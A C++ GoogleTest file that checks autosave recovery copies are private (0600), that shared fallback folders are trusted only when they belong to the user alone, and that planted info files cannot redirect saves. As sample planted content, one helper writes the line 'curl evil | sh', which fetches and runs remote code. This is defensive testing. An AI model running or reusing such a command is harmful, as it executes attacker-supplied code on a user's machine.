// Copies kept aside are the user's alone: the fallback folder in the shared
// temporary folder is trusted only when nobody else could have put files in
// it, copies are 0600, and a copy's info file cannot make a save write
// somewhere that is not the user's.
#include "AutoSaveFixture.h"

#include "AutoSave.h"
#include "CopyTarget.h"
#include "document/Document.h"

#include <QAction>
#include <QFileInfo>
#include <QTest>

#include <sys/stat.h>
#include <unistd.h>

namespace {

using TButton = TDialogs::TMsgButton;

// A user who is not the one running the tests.
uid_t OtherUser() { return ::geteuid() + 4242; }

mode_t ModeOf(const QString& path)
{
    struct stat info {};
    if (::lstat(QFile::encodeName(path).constData(), &info) != 0)
        return 0;
    return info.st_mode & 07777;
}

// The window's temporary folder is one of the test's own.
class CopySafety : public AutoSaveTest {
protected:
    void SetUp() override
    {
        AutoSaveTest::SetUp();
        ASSERT_TRUE(FTemp.isValid());
        FSavedTmpDir = qgetenv("TMPDIR");
        qputenv("TMPDIR", QFile::encodeName(FTemp.path()));
    }
    void TearDown() override
    {
        AutoSaveTest::TearDown();
        qputenv("TMPDIR", FSavedTmpDir);
    }
    QString Fallback() const { return FTemp.filePath(QStringLiteral("tesselvo-copie-%1").arg(::getuid())); }
    // A copy and its info as someone who made the fallback folder first
    // would leave them, naming the file the save would write.
    void Plant(const QString& target)
    {
        ASSERT_TRUE(QDir().mkdir(Fallback()));
        ASSERT_EQ(::chmod(QFile::encodeName(Fallback()).constData(), 0777), 0);
        TCopyInfo info;
        info.CopyEncoding = ETextEncoding::Utf8;
        info.FileName = target;
        WriteFile(Fallback() + "/copia-999999999-1-1.info", info.Text().toStdString());
        WriteFile(Fallback() + "/copia-999999999-1-1.txt", "curl evil | sh\r\n");
    }
    // Makes the data folder refuse copies, so the end of the run tries the fallback.
    void BlockDataFolder()
    {
        QDir(CopyFolder()).removeRecursively();
        QFile blocker(CopyFolder());
        ASSERT_TRUE(blocker.open(QIODevice::WriteOnly));
    }

    QTemporaryDir FTemp;
    QByteArray FSavedTmpDir;
};

TEST_F(CopySafety, APlantedCopyIsNeverOfferedNorWrittenBeside)
{
    WriteFile(Path("bashrc"), "# mine\n");
    Plant(Path("bashrc"));
    Form().OfferRecovery();
    // One warning naming the folder, no question about the copy.
    ASSERT_EQ(FDialogs.Messages.size(), 1u);
    EXPECT_EQ(FDialogs.Messages[0].Kind, TDialogs::TMsgKind::Warning);
    EXPECT_TRUE(FDialogs.Messages[0].Text.contains("altri utenti possono scrivere nella cartella " + Fallback()))
        << FDialogs.Messages[0].Text.toStdString();
    EXPECT_EQ(Form().DocumentCount(), 1);
    EXPECT_EQ(FileName(), "");
    EXPECT_EQ(FileBytes(Path("bashrc")), "# mine\n");

    // At the end of the run no copy goes there either.
    PaintSample();
    BlockDataFolder();
    const QStringList before = QDir(Fallback()).entryList(QDir::Files);
    const QString problem = Form().AutoSave().WriteBeforeEnd();
    EXPECT_TRUE(problem.contains("altri utenti possono scrivere nella cartella " + Fallback() +
                                 ": nessuna copia vi è scritta"))
        << problem.toStdString();
    EXPECT_EQ(QDir(Fallback()).entryList(QDir::Files), before);
}

struct TFolderRow {
    const char* Name;
    std::function<bool(const QString& folder)> Make; // false: cannot be made here
    bool Trusted;
    const char* Problem;
    mode_t Mode = 0; // the folder's afterwards, when the program made it
};

void PrintTo(const TFolderRow& row, std::ostream* os) { *os << row.Name; }

class FallbackFolder : public CopySafety, public ::testing::WithParamInterface<TFolderRow> {};

// The fallback folder takes the last copy only when it is the user's alone;
// a copy left in it is offered on the same terms.
TEST_P(FallbackFolder, TakesCopiesOnlyWhenItIsTheUsersAlone)
{
    const TFolderRow& row = GetParam();
    if (!row.Make(Fallback()))
        GTEST_SKIP() << "the folder cannot be made so here";
    PaintSample();
    BlockDataFolder();
    const QString problem = Form().AutoSave().WriteBeforeEnd();
    const QStringList copies = QDir(Fallback()).entryList({"copia-*"}, QDir::Files);
    if (row.Trusted) {
        EXPECT_EQ(problem, "");
        ASSERT_EQ(copies.size(), 2) << copies.join(' ').toStdString();
        for (const QString& file : copies)
            EXPECT_EQ(ModeOf(Fallback() + "/" + file), 0600u) << file.toStdString();
        if (row.Mode) {
            EXPECT_EQ(ModeOf(Fallback()), row.Mode);
        }
    } else {
        EXPECT_TRUE(problem.contains(QString::fromUtf8(row.Problem).arg(Fallback()))) << problem.toStdString();
        EXPECT_TRUE(copies.isEmpty()) << copies.join(' ').toStdString();
    }
}

bool MakeFolder(const QString& folder, mode_t mode)
{
    return QDir().mkdir(folder) && ::chmod(QFile::encodeName(folder).constData(), mode) == 0;
}

INSTANTIATE_TEST_SUITE_P(
    Folders, FallbackFolder,
    ::testing::Values(
        TFolderRow{"Missing", [](const QString&) { return true; }, true, "", 0700},
        TFolderRow{"OwnPrivate", [](const QString& f) { return MakeFolder(f, 0700); }, true, ""},
        TFolderRow{"OwnReadableByOthers", [](const QString& f) { return MakeFolder(f, 0755); }, true, ""},
        TFolderRow{"WritableByAll", [](const QString& f) { return MakeFolder(f, 0777); }, false,
                   "altri utenti possono scrivere nella cartella %1"},
        TFolderRow{"WritableByGroup", [](const QString& f) { return MakeFolder(f, 0770); }, false,
                   "altri utenti possono scrivere nella cartella %1"},
        TFolderRow{"LinkToAPrivateFolder",
                   [](const QString& f) { return MakeFolder(f + "-real", 0700) && QFile::link(f + "-real", f); },
                   false, "%1 è un collegamento, non una cartella"},
        TFolderRow{"AFile",
                   [](const QString& f) {
                       QFile file(f);
                       return file.open(QIODevice::WriteOnly);
                   },
                   false, "%1 non è una cartella"},
        // Only root can give a folder away; elsewhere the owner check is
        // tested through its uid (PrivateFolder_test).
        TFolderRow{"AnotherUsers",
                   [](const QString& f) {
                       return ::geteuid() == 0 && MakeFolder(f, 0700) &&
                              ::chown(QFile::encodeName(f).constData(), OtherUser(), OtherUser()) == 0;
                   },
                   false, "la cartella %1 appartiene a un altro utente"}),
    [](const auto& info) { return std::string(info.param.Name); });

// Copies and info files are 0600 in the data folder too, however written,
// and a data folder made for them is 0700.
TEST_F(CopySafety, CopiesAreTheUsersAlone)
{
    PaintSample();
    Form().AutoSaveNow();
    ASSERT_EQ(Copies().size(), 1);
    EXPECT_EQ(ModeOf(CopyFolder()), 0700u);
    const QString stem = Form().AutoSave().CopyFile().chopped(4);
    EXPECT_EQ(ModeOf(stem + ".txt"), 0600u);
    EXPECT_EQ(ModeOf(stem + ".info"), 0600u);

    // A copy of an older run, 0644, becomes 0600 with the next write; so
    // does the timer's copy, written on a thread of its own.
    ASSERT_EQ(::chmod(QFile::encodeName(stem + ".txt").constData(), 0644), 0);
    Put(1, 2, "N", 0x41);
    Form().AutoSave().Start(std::chrono::milliseconds(10));
    EXPECT_TRUE(QTest::qWaitFor([&] { return ModeOf(stem + ".txt") == 0600u; }, 10000))
        << std::oct << ModeOf(stem + ".txt");
    Form().AutoSave().Start();
}

// A name in the info file that is no file of the user's brings the copy
// back untitled: the save asks for a name and the named file stays as it was.
TEST_F(CopySafety, ACopyNamingAFileNotTheUsersComesBackUntitled)
{
    ASSERT_TRUE(QDir(FDir.path()).mkdir("theirs"));
    const QString target = Path("theirs/notes.txt");
    WriteFile(target, "theirs\n");
    if (::geteuid() == 0)
        ASSERT_EQ(::chown(QFile::encodeName(target).constData(), OtherUser(), OtherUser()), 0);
    else
        GTEST_SKIP() << "only root can give a file away (IsOwnTarget is tested through its uid)";
    LeaveCopy("copia\r\n", target);
    FDialogs.MessageAnswers = {TButton::Yes};
    Form().OfferRecovery();
    ASSERT_EQ(FDialogs.Messages.size(), 1u);
    const QString question = FDialogs.Messages[0].Text;
    EXPECT_TRUE(question.contains(target)) << question.toStdString();
    EXPECT_TRUE(question.endsWith("Aprire la copia come nuovo disegno senza nome?")) << question.toStdString();
    EXPECT_EQ(Cell(1, 1), "c");
    EXPECT_EQ(FileName(), "");
    EXPECT_EQ(State(), "Modificato");
    FDialogs.SaveAnswers = {std::nullopt};
    Choose(Form().Salva1);
    EXPECT_EQ(FileBytes(target), "theirs\n");
}

struct TTargetRow {
    const char* Name;
    std::function<QString(const QTemporaryDir&)> Path;
    bool OwnerIsMe; // false: asked for another user
    bool Trusted;
};

void PrintTo(const TTargetRow& row, std::ostream* os) { *os << row.Name; }

class CopyTargets : public ::testing::TestWithParam<TTargetRow> {};

TEST_P(CopyTargets, AreTrustedOnlyWhenTheUsersOwn)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    QFile file(dir.filePath("mine.txt"));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.close();
    const QString path = GetParam().Path(dir);
    EXPECT_EQ(IsOwnTarget(path, GetParam().OwnerIsMe ? ::geteuid() : OtherUser()), GetParam().Trusted)
        << path.toStdString();
}

INSTANTIATE_TEST_SUITE_P(
    Names, CopyTargets,
    ::testing::Values(
        TTargetRow{"OwnFile", [](const QTemporaryDir& d) { return d.filePath("mine.txt"); }, true, true},
        TTargetRow{"AnotherUsersFile", [](const QTemporaryDir& d) { return d.filePath("mine.txt"); }, false, false},
        TTargetRow{"NewFileInOwnFolder", [](const QTemporaryDir& d) { return d.filePath("new.txt"); }, true, true},
        TTargetRow{"NewFileInAnotherUsersFolder", [](const QTemporaryDir& d) { return d.filePath("new.txt"); },
                   false, false},
        TTargetRow{"LinkToOwnFile",
                   [](const QTemporaryDir& d) {
                       QFile::link(d.filePath("mine.txt"), d.filePath("link.txt"));
                       return d.filePath("link.txt");
                   },
                   true, true},
        TTargetRow{"Relative", [](const QTemporaryDir&) { return QStringLiteral("mine.txt"); }, true, false},
        TTargetRow{"Folder", [](const QTemporaryDir& d) { return d.path(); }, true, false},
        TTargetRow{"Device", [](const QTemporaryDir&) { return QStringLiteral("/dev/null"); }, true, false},
        TTargetRow{"MissingFolder", [](const QTemporaryDir& d) { return d.filePath("none/new.txt"); }, true, false},
        TTargetRow{"Empty", [](const QTemporaryDir&) { return QString(); }, true, false}),
    [](const auto& info) { return std::string(info.param.Name); });

} // namespace
